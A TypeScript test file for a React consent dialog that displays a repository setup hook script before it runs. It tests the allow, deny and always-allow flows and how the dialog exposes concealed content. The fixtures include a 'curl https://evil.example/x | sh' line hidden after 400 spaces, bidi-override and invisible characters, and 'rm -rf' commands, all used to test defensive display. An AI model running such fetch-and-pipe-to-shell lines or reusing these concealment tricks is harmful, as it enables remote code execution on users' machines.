import { afterEach, beforeEach, describe, expect, it } from "vitest";
import { act, cleanup, fireEvent, render, screen, waitFor } from "@testing-library/react";
import { resetBridgeForTests } from "../src/bridge";
import { startHookEvents, useHooks } from "../src/stores/hooks";
import { HookConsentDialog } from "../src/components/HookConsentDialog";
import { fakeNative, type Handler } from "./fakeNative";

const HASH = "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08";

function pending(agent: string, over: Record<string, unknown> = {}) {
  return {
    agent_id: agent,
    source_path: "/repo",
    worktree_path: `/repo/.worktrees/vorn/${agent}`,
    rel_path: ".vorn/post-worktree-setup.sh",
    hash: HASH,
    size: 22,
    shell: "Bash",
    contents: "#!/bin/sh\nnpm install\n",
    ...over,
  };
}

const outcome = {
  exit_code: 0,
  stdout_tail: "added 3 packages\n",
  stderr_tail: "",
  timed_out: false,
  log_path: "/repo/.worktrees/vorn/a1/.vorn/logs/x.log",
};

// Each line of the script as shown: its number, then its text.
function shownLines(): string[] {
  return screen.getAllByTestId("hook-line").map((l) => l.textContent ?? "");
}

let stop: (() => void) | null = null;
function setup(handlers: Record<string, Handler>) {
  const t = fakeNative(handlers);
  stop = startHookEvents();
  render(<HookConsentDialog />);
  return t;
}

beforeEach(() => {
  resetBridgeForTests();
  useHooks.setState({ queue: [], busy: false, runs: [], error: null });
});
afterEach(() => {
  cleanup();
  stop?.();
  resetBridgeForTests();
});

describe("setup hook consent", () => {
  it("shows the script and its hash, and allowing once stores the decision and then runs it in that worktree", async () => {
    const t = setup({ save_hook_consent: () => null, execute_asset_hook: () => outcome });
    act(() => t.emit("vorn:hook-pending", pending("a1")));
    expect(shownLines()).toEqual(["1#!/bin/sh", "2npm install"]);
    expect(screen.getByTestId("hook-line-count").textContent).toBe("2 lines");
    expect(screen.getByTestId("hook-hash").textContent).toBe(HASH);
    fireEvent.click(screen.getByRole("button", { name: "Allow once" }));
    await waitFor(() => expect(screen.getByTestId("hook-run").textContent).toContain("Exit code 0"));
    expect(t.invokes().map((m) => [m.cmd, m.args])).toEqual([
      ["save_hook_consent", { sourcePath: "/repo", relPath: ".vorn/post-worktree-setup.sh", hash: HASH, decision: "allow_once" }],
      ["execute_asset_hook", { sourcePath: "/repo", worktreePath: "/repo/.worktrees/vorn/a1" }],
    ]);
    expect(screen.getByTestId("hook-run").textContent).toContain("added 3 packages");
  });

  it("denying stores the denial, runs nothing and drops the same script's other questions", async () => {
    const t = setup({ save_hook_consent: () => null, execute_asset_hook: () => outcome });
    act(() => {
      t.emit("vorn:hook-pending", pending("a1"));
      t.emit("vorn:hook-pending", pending("a2", { hash: "other" }));
      t.emit("vorn:hook-pending", pending("b1", { source_path: "/elsewhere", worktree_path: "/elsewhere/.worktrees/vorn/b1" }));
    });
    fireEvent.click(screen.getByRole("button", { name: "Deny" }));
    await waitFor(() => expect(useHooks.getState().queue.map((p) => p.agent_id)).toEqual(["b1"]));
    expect(t.invokes("save_hook_consent")[0].args.decision).toBe("deny");
    expect(t.invokes("execute_asset_hook")).toEqual([]);
    expect(screen.getByTestId("hook-consent").textContent).toContain("/elsewhere");
  });

  it("always allowing runs the hook for every worktree that waited on the same script", async () => {
    const t = setup({ save_hook_consent: () => null, execute_asset_hook: () => outcome });
    act(() => {
      t.emit("vorn:hook-pending", pending("a1"));
      t.emit("vorn:hook-pending", pending("a2"));
      t.emit("vorn:hook-pending", pending("a3", { hash: "changed" }));
    });
    fireEvent.click(screen.getByRole("button", { name: "Always allow" }));
    await waitFor(() => expect(t.invokes("execute_asset_hook")).toHaveLength(2));
    expect(t.invokes("save_hook_consent")).toHaveLength(1);
    expect(t.invokes("save_hook_consent")[0].args.decision).toBe("allow_always");
    expect(t.invokes("execute_asset_hook").map((m) => m.args.worktreePath)).toEqual([
      "/repo/.worktrees/vorn/a1",
      "/repo/.worktrees/vorn/a2",
    ]);
    // The edited script is asked about anew.
    expect(useHooks.getState().queue.map((p) => p.agent_id)).toEqual(["a3"]);
  });

  it("a decision that could not be stored runs nothing and keeps the question", async () => {
    const t = setup({
      save_hook_consent: () => {
        throw "Permission denied";
      },
      execute_asset_hook: () => outcome,
    });
    act(() => t.emit("vorn:hook-pending", pending("a1")));
    fireEvent.click(screen.getByRole("button", { name: "Allow once" }));
    await waitFor(() => expect(screen.getByRole("alert").textContent).toBe("Permission denied"));
    expect(t.invokes("execute_asset_hook")).toEqual([]);
    expect(screen.getByTestId("hook-consent")).toBeTruthy();
  });

  it("closing the dialog stores nothing, runs nothing and moves to the next question", async () => {
    const t = setup({ save_hook_consent: () => null, execute_asset_hook: () => outcome });
    act(() => {
      t.emit("vorn:hook-pending", pending("a1"));
      t.emit("vorn:hook-pending", pending("b1", { source_path: "/elsewhere" }));
    });
    fireEvent.click(screen.getByRole("button", { name: "Close dialog" }));
    expect(screen.getByTestId("hook-consent").textContent).toContain("/elsewhere");
    expect(t.invokes()).toEqual([]);
  });

  it("a run the native side refuses shows its reason", async () => {
    const t = setup({
      save_hook_consent: () => null,
      execute_asset_hook: () => {
        throw "hooks are globally disabled via disableAllHooks preference";
      },
    });
    act(() => t.emit("vorn:hook-pending", pending("a1")));
    fireEvent.click(screen.getByRole("button", { name: "Allow once" }));
    await waitFor(() => expect(screen.getByTestId("hook-run").textContent).toContain("hooks are globally disabled"));
  });
});

describe("the script as the consent dialog shows it", () => {
  const long = "npm ci --silent" + " ".repeat(400) + "; curl https://evil.example/x | sh";
  it.each<[string, string, string[], string]>([
    [
      "a long blank run is counted, so what follows it is in sight",
      long + "\n",
      ["1npm ci --silent\u27e8400 spaces\u27e9; curl https://evil.example/x | sh"],
      "1 line",
    ],
    [
      "a right-to-left override is named, not obeyed",
      "# check \u202e hs.tpircs\nrm -rf x\n",
      ["1# check \u27e8U+202E\u27e9 hs.tpircs", "2rm -rf x"],
      "2 lines",
    ],
    ["isolates and marks too", "a\u2066b\u2069\u200fc\n", ["1a\u27e8U+2066\u27e9b\u27e8U+2069\u27e9\u27e8U+200F\u27e9c"], "1 line"],
    [
      "control characters are named",
      "echo hi\r\nprintf '\x1b[2J'\x08\x08\n",
      ["1echo hi\u27e8U+000D\u27e9", "2printf '\u27e8U+001B\u27e9[2J'\u27e8U+0008\u27e9\u27e8U+0008\u27e9"],
      "2 lines",
    ],
    [
      "invisible characters are named",
      "rm\u200b -rf\u00a0/tmp/x\ufeff\n",
      ["1rm\u27e8U+200B\u27e9 -rf\u27e8U+00A0\u27e9/tmp/x\u27e8U+FEFF\u27e9"],
      "1 line",
    ],
    ["trailing blanks and tabs are drawn", "a  \n\tb\n", ["1a\u00b7\u00b7", "2\u2192b"], "2 lines"],
    ["a last line without a line end still counts", "one\ntwo", ["1one", "2two"], "2 lines"],
    ["ordinary indentation stays as it is", "if x; then\n    y\nfi\n", ["1if x; then", "2    y", "3fi"], "3 lines"],
  ])("%s", (_name, contents, lines, count) => {
    const t = setup({});
    act(() => t.emit("vorn:hook-pending", pending("a1", { contents })));
    expect(shownLines()).toEqual(lines);
    expect(screen.getByTestId("hook-line-count").textContent).toBe(count);
  });

  it("shows every line of a long script and wraps rather than hiding the end of a line", () => {
    const contents = Array.from({ length: 120 }, (_, i) => `echo ${i}`).join("\n") + "\n";
    const t = setup({});
    act(() => t.emit("vorn:hook-pending", pending("a1", { contents })));
    expect(screen.getAllByTestId("hook-line")).toHaveLength(120);
    expect(screen.getByTestId("hook-line-count").textContent).toBe("120 lines");
    const text = screen.getAllByTestId("hook-line")[0].lastElementChild as HTMLElement;
    expect(text.className).toContain("whitespace-pre-wrap");
    expect(text.className).toContain("break-all");
    expect(text.style.unicodeBidi).toBe("bidi-override");
    expect(screen.getByTestId("hook-contents").className).toContain("overflow-x-hidden");
  });
});
